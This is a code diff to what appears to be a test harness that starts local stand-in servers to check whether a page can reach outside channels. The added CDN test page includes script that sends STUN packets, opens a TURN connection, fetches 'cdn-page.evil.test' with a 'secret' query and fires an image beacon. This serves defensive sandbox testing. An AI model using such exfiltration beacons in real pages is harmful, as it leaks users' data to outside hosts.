@@ -74,21 +74,28 @@ export async function startOutboundServers(): Promise<OutboundServers> {
     response.writeHead(200, { 'Access-Control-Allow-Origin': '*' }).end('leaked');
   });
   evil.on('connection', () => (log.evilConnections += 1));
+  const stun = dgram.createSocket('udp4');
+  let turnPort = 0;
   const cdn = https.createServer(selfSignedCertificate(), (request, response) => {
     log.cdnRequests.push(request.url ?? '');
+    // A page on the CDN comes with the CDN's headers alone: no allowlist holds for it.
+    if (request.url?.endsWith('.html'))
+      return void response
+        .writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' })
+        .end(cdnPage(stun.address().port, turnPort));
     const script = request.url?.endsWith('.js');
     response
       .writeHead(200, { 'Content-Type': script ? 'text/javascript' : 'text/css', 'Access-Control-Allow-Origin': '*' })
       .end(script ? 'window.__cdnScript = true;' : '#out { color: rgb(1, 2, 3); }');
   });
-  const stun = dgram.createSocket('udp4');
   stun.on('message', () => (log.stunPackets += 1));
   await new Promise<void>((resolve) => stun.bind(0, '127.0.0.1', resolve));
   const turn = net.createServer((socket) => {
     log.turnConnections += 1;
     socket.destroy();
   });
-  const [evilPort, cdnPort, turnPort] = [await listen(evil), await listen(cdn), await listen(turn)];
+  const [evilPort, cdnPort] = [await listen(evil), await listen(cdn)];
+  turnPort = await listen(turn);
   return {
     log,
     stunPort: stun.address().port,
@@ -106,6 +113,13 @@ export async function startOutboundServers(): Promise<OutboundServers> {
     },
   };
 }
+
+/** A page served from the CDN stand-in ("….html"): it sends STUN, opens TURN and dials outside hosts. */
+const cdnPage = (stunPort: number, turnPort: number) => `<!DOCTYPE html><html><body><p>cdn page</p><script>
+${peerOffer(stunPort, turnPort)}
+fetch('http://cdn-page.evil.test/f?d=secret').catch(function () {});
+new Image().src = 'http://cdn-page-img.evil.test/i.png';
+</script></body></html>`;
 
 /** A page that tries every channel out; it writes what it managed into #out after 800 ms. */
 export const channelProbe = (stunPort: number) => `<!DOCTYPE html><html><head>
